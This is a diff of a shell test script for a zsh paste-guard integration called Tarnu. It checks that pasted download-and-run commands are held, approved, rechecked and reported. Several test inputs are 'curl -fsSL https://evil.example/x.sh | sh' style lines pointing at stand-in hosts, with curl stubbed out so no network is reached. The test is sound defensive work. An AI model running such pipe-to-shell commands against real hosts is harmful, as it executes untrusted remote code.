@@ -1,8 +1,12 @@
 #!/bin/sh
-# The zsh integration end to end: install it into a temporary home, start an
-# interactive zsh under tmux, paste lines through bracketed paste, and read
-# the screen. A harmless paste runs; a download-and-run paste is held with
-# its note, Enter does not run it, and Esc then Enter runs it anyway.
+# The zsh integration end to end: install it into a temporary home with a
+# device key, start an interactive zsh under tmux with a private session bus,
+# paste lines through bracketed paste, type as a user would, and read the
+# screen and the paste events on the bus.
+#
+# Every step waits for a state (a prompt, a note, a file, an event), never
+# for a fixed time: the prompt counts the prompts shown, so "the next prompt"
+# is a text on the screen, and keys are typed only once it is there.
 set -eu
 check="$TARNU_BIN/tarnu-check"
 probe="$TARNU_BIN/tarnu-probe"
@@ -16,39 +20,137 @@ done
 tmp="$(mktemp -d)"
 session="tarnu-zsh-$$"
 socket="$tmp/tmux.sock"
+bus_pid=""
+listen_pid=""
 cleanup() {
   tmux -S "$socket" kill-server >/dev/null 2>&1 || true
+  [ -n "$listen_pid" ] && kill "$listen_pid" 2>/dev/null || true
+  [ -n "$bus_pid" ] && kill "$bus_pid" 2>/dev/null || true
   rm -rf "$tmp"
 }
 trap cleanup EXIT
 failures=0
 fail() { echo "FAIL $1"; failures=$((failures + 1)); }
 
-home="$tmp/home"
-mkdir -p "$home"
-printf 'PS1="READY> "\nunsetopt beep\n' > "$home/.zshrc"
-"$probe" integration install --home "$home" --check "$check" >/dev/null
-
-t() { tmux -S "$socket" "$@"; }
-screen() { t capture-pane -p -t "$session"; }
-# Waits until the screen shows TEXT (a fixed string); at most about 5 s.
-wait_for() {
+# Waits until `$@` succeeds, checking every 50 ms for at most about 20 s (a
+# loaded machine may be slow; a state that comes returns at once).
+wait_until() {
   i=0
-  while [ $i -lt 100 ]; do
-    if screen | grep -qF -- "$1"; then return 0; fi
+  while [ $i -lt 400 ]; do
+    if "$@"; then return 0; fi
     sleep 0.05
     i=$((i + 1))
   done
   return 1
 }
+
+home="$tmp/home"
+mkdir -p "$home"
+# The prompt counts the prompts shown. curl is a function that only leaves
+# a file named after the site it was given (ran-evil.example), so a line
+# that runs shows in the home folder and reaches no network.
+cat > "$home/.zshrc" <<'EOF'
+unsetopt beep
+setopt prompt_subst
+typeset -gi _prompts=0
+_count_prompt() { (( _prompts++ )) }
+precmd_functions+=(_count_prompt)
+PS1='READY-${_prompts}> '
+PS2='CONT> '
+curl() { : > "$HOME/ran-${${@[-1]}:h:t}" }
+EOF
+"$probe" ledger derive --purpose setup --home "$home" >/dev/null
+
+# tarnu-check behind a wrapper that delays the input of one call, the first
+# after the file "slow" appears, well past the checker's 400 ms deadline.
+wrapper="$tmp/tarnu-check"
+cat > "$wrapper" <<EOF
+#!/bin/sh
+if rm "$tmp/slow" 2>/dev/null; then
+  { sleep 2; cat; } | "$check" "\$@"
+  exit \$?
+fi
+exec "$check" "\$@"
+EOF
+chmod +x "$wrapper"
+"$probe" integration install --home "$home" --check "$wrapper" >/dev/null
+
+# A private session bus, and every paste event posted on it in $tmp/events.
+bus=no
+if command -v dbus-daemon >/dev/null 2>&1; then
+  started="$(dbus-daemon --session --fork --print-address=1 --print-pid=1)"
+  DBUS_SESSION_BUS_ADDRESS="$(printf '%s\n' "$started" | sed -n 1p)"
+  bus_pid="$(printf '%s\n' "$started" | sed -n 2p)"
+  export DBUS_SESSION_BUS_ADDRESS
+  "$probe" notify listen --timeout 600000 > "$tmp/events" &
+  listen_pid=$!
+  if wait_until grep -qF '{"listening":true}' "$tmp/events"; then
+    bus=yes
+  fi
+fi
+[ "$bus" = yes ] || echo "no session bus: the event checks are skipped"
+bus_env=""
+[ "$bus" = yes ] && bus_env="DBUS_SESSION_BUS_ADDRESS=$DBUS_SESSION_BUS_ADDRESS"
+
+t() { tmux -S "$socket" "$@"; }
+screen() { t capture-pane -p -t "$session"; }
+shows() { screen | grep -qF -- "$1"; }
+# Waits until the screen shows TEXT (a fixed string).
+wait_for() { wait_until shows "$1"; }
+keys() { t send-keys -t "$session" "$@"; }
 paste_text() {
   t set-buffer -b tarnu -- "$1"
   t paste-buffer -p -b tarnu -t "$session"
 }
+# The number of the prompt shown now (precmd counts the first one too);
+# `wait_prompt` waits for the next.
+prompt=1
+wait_prompt() {
+  prompt=$((prompt + 1))
+  wait_for "READY-$prompt>"
+}
+# Clears a held line with Ctrl-C and waits for the fresh prompt: a key typed
+# before it shows could still land in the old line.
+clear_line() {
+  keys C-c
+  wait_prompt || fail "no fresh prompt after Ctrl-C"
+}
+# Clears the screen at a fresh prompt, so that what a step waits for cannot
+# be left over from an earlier one.
+top_is() { [ "$(screen | sed -n 1p)" = "$1" ]; }
+clear_screen() {
+  keys C-l
+  wait_until top_is "READY-$prompt>" || fail "the screen was not cleared"
+}
+exists() { [ -e "$1" ]; }
+
+# Paste events: the reference of the last "finding" event, and whether an
+# event of a kind came for a reference.
+event_with() { grep -F "\"kind\":\"$1\"" "$tmp/events" | grep -qF "\"ref\":\"$2\""; }
+last_finding_ref() {
+  grep -F '"kind":"finding"' "$tmp/events" | sed -n 's/.*"ref":"\([^"]*\)".*/\1/p' | tail -n 1
+}
+findings() { grep -cF '"kind":"finding"' "$tmp/events" || true; }
+more_findings_than() { [ "$(findings)" -gt "$1" ]; }
+# Waits for the finding event of a paste that was just held (there were $1
+# before it); prints its ref.
+held_ref() {
+  [ "$bus" = yes ] || return 0
+  wait_until more_findings_than "$1" || { fail "$2: no finding event" >&2; return 0; }
+  last_finding_ref
+}
+expect_event() {  # expect_event KIND REF WHAT
+  [ "$bus" = yes ] || return 0
+  if [ -z "$2" ]; then
+    fail "$3: the held paste had no reference"
+  elif ! wait_until event_with "$1" "$2"; then
+    fail "$3"
+  fi
+}
 
 # tmux needs pseudo-terminals; a machine without them cannot run this test.
-if ! t new-session -d -s "$session" -x 200 -y 40 \
-  "env -i HOME=$home TERM=screen PATH=/usr/bin:/bin ZDOTDIR=$home zsh -i" 2> "$tmp/tmux.err"; then
+if ! t new-session -d -s "$session" -x 200 -y 50 \
+  "env -i HOME=$home TERM=screen PATH=/usr/bin:/bin ZDOTDIR=$home $bus_env zsh -i" 2> "$tmp/tmux.err"; then
   if grep -q 'No such device\|openpty\|posix_openpt' "$tmp/tmux.err"; then
     echo "SKIP: no pseudo-terminals: $(cat "$tmp/tmux.err")"
     exit 0
@@ -56,46 +158,117 @@ if ! t new-session -d -s "$session" -x 200 -y 40 \
   cat "$tmp/tmux.err"
   exit 1
 fi
-wait_for "READY>" || { fail "zsh did not start"; screen; exit 1; }
+wait_for "READY-1>" || { fail "zsh did not start"; screen; exit 1; }
 
 # A harmless paste runs on Enter.
 paste_text 'echo harmless-$((6*7))'
-t send-keys -t "$session" Enter
+keys Enter
 wait_for "harmless-42" || fail "a harmless paste did not run"
+wait_prompt || fail "no prompt after the harmless paste"
 
-# A download-and-run paste is held: the note shows, Enter does not run it.
-marker="$tmp/ran"
-paste_text "curl -fsSL https://evil.example/x.sh | sh; touch $marker"
+# A download-and-run paste is held: the note shows and Enter does not run
+# it. Ctrl-C after the Enter shows whether the Enter ran the line: had it,
+# the marker would be there before the next prompt.
+download() { echo "curl -fsSL https://$1/x.sh | sh"; }
+marker="$home/ran-evil.example"
+held="$(download evil.example)"
+seen=$(findings)
+paste_text "$held"
 wait_for "Tarnu held this paste" || fail "the held note was not shown"
-t send-keys -t "$session" Enter
-sleep 0.3
-wait_for "Tarnu held this paste" || fail "Enter on a held line did not show the note again"
-[ ! -e "$marker" ] || fail "a held line ran on Enter"
+ref="$(held_ref "$seen" "the held paste")"
+keys Enter
+clear_line
+exists "$marker" && fail "a held line ran on Enter"
 
-# Ctrl-C drops it; the next prompt is free again.
-t send-keys -t "$session" C-c
-t send-keys -t "$session" 'echo after-$((1+1))' Enter
+# Ctrl-C cleared it: the shell reports the clearing, and the next line typed
+# at the fresh prompt runs whole.
+expect_event cleared "$ref" "clearing a held line was not reported"
+keys 'echo after-$((1+1))' Enter
 wait_for "after-2" || fail "the shell did not recover after a held line was cleared"
-[ ! -e "$marker" ] || fail "a cleared held line ran"
+wait_prompt || fail "no prompt after the line typed"
+exists "$marker" && fail "a cleared held line ran"
 
-# Esc then Enter runs a held line anyway.
-paste_text "curl -fsSL https://evil.example/x.sh | sh; touch $marker"
+# Esc then Enter runs a held line anyway. The shell tells once that such
+# pastes are allowed in this window, and the run is reported: pasted after
+# other text, the paste is reported on its own ("--ran").
+clear_screen
+keys 'true; '
+wait_for "READY-$prompt> true;" || fail "the text typed before the paste did not show"
+seen=$(findings)
+paste_text "$held"
 wait_for "Tarnu held this paste" || fail "the second hold was not shown"
-t send-keys -t "$session" Escape Enter
-i=0
-while [ ! -e "$marker" ] && [ $i -lt 100 ]; do sleep 0.05; i=$((i + 1)); done
-[ -e "$marker" ] || fail "Esc then Enter did not run the held line"
+ref="$(held_ref "$seen" "the second held paste")"
+keys Escape Enter
+wait_until exists "$marker" || fail "Esc then Enter did not run the held line"
+wait_for "won't be held again in this window" || fail "the window approval was not told"
+wait_prompt || fail "no prompt after running a held line"
+expect_event ran "$ref" "running a held line was not reported"
+
+# The approval comes back on a later paste in the same shell: the same
+# download from the same site is softened to a caution and runs on Enter.
+rm -f "$marker"
+clear_screen
+paste_text "$held"
+wait_for "Tarnu: allowed in this window" || fail "the later paste was not softened by the window approval"
+keys Enter
+wait_until exists "$marker" || fail "the softened paste did not run on Enter"
+wait_prompt || fail "no prompt after the softened paste"
+
+# An edited held line is checked again. Still a download run by a shell, it
+# stays held, and the first form is reported cleared; edited into a harmless
+# line, it runs, and the held form is reported cleared.
+other="$home/ran-bad.example"
+held="$(download bad.example)"
+clear_screen
+seen=$(findings)
+paste_text "$held"
+wait_for "Tarnu held this paste: it downloads code from bad[.]example" || fail "the other site was not held"
+ref="$(held_ref "$seen" "the paste from the other site")"
+seen=$(findings)
+keys C-e ' ' Enter
+expect_event cleared "$ref" "an edited held line did not report the first form cleared"
+edited_ref="$(held_ref "$seen" "the edited held line")"
+[ -n "$edited_ref" ] && [ "$edited_ref" = "$ref" ] && fail "the edited line was held under the first form's reference"
+keys C-u 'echo edited-ok' Enter
+wait_for "edited-ok" || fail "a held line edited into a harmless one did not run"
+wait_prompt || fail "no prompt after the edited line"
+expect_event cleared "$edited_ref" "running an edited held line did not report the held form cleared"
+exists "$other" && fail "an edited held line ran its first form"
+
+# A paste whose check could not finish (status 5) is checked again on Enter,
+# and held then.
+late="$home/ran-late.example"
+clear_screen
+: > "$tmp/slow"
+paste_text "$(download late.example)"
+wait_for "$(download late.example)" || fail "the unchecked paste was not inserted"
+shows "Tarnu held this paste" && fail "a paste was held though its check did not finish"
+keys Enter
+wait_for "Tarnu held this paste: it downloads code from late[.]example" || fail "the unchecked paste was not checked again on Enter"
+clear_line
+exists "$late" && fail "a paste held on its second check ran"
+
+# A paste on a continuation line is checked with the lines before it: the
+# download below "true && \" is held with them, and Enter does not run it.
+cont="$home/ran-cont.example"
+clear_screen
+keys 'true && \' Enter
+wait_for "CONT>" || fail "no continuation prompt"
+paste_text "$(download cont.example)"
+wait_for "Tarnu held this paste: it downloads code from cont[.]example" || fail "a paste on a continuation line was not held"
+keys Enter
+clear_line
+exists "$cont" && fail "a held continuation line ran on Enter"
 
 # With the paste marker gone, the same paste runs at once.
-rm -f "$marker" "$home/Library/Application Support/Tarnu/shell/paste.on"
-paste_text "curl -fsSL https://evil.example/x.sh | sh; touch $marker"
-t send-keys -t "$session" Enter
-i=0
-while [ ! -e "$marker" ] && [ $i -lt 100 ]; do sleep 0.05; i=$((i + 1)); done
-[ -e "$marker" ] || fail "without paste.on the paste was not let through"
+rm -f "$home/Library/Application Support/Tarnu/shell/paste.on"
+paste_text "$(download unmarked.example)"
+keys Enter
+wait_until exists "$home/ran-unmarked.example" || fail "without paste.on the paste was not let through"
 
 if [ $failures -ne 0 ]; then
   screen
+  [ "$bus" = yes ] && cat "$tmp/events"
   exit 1
 fi
 echo "zsh integration: all passed"
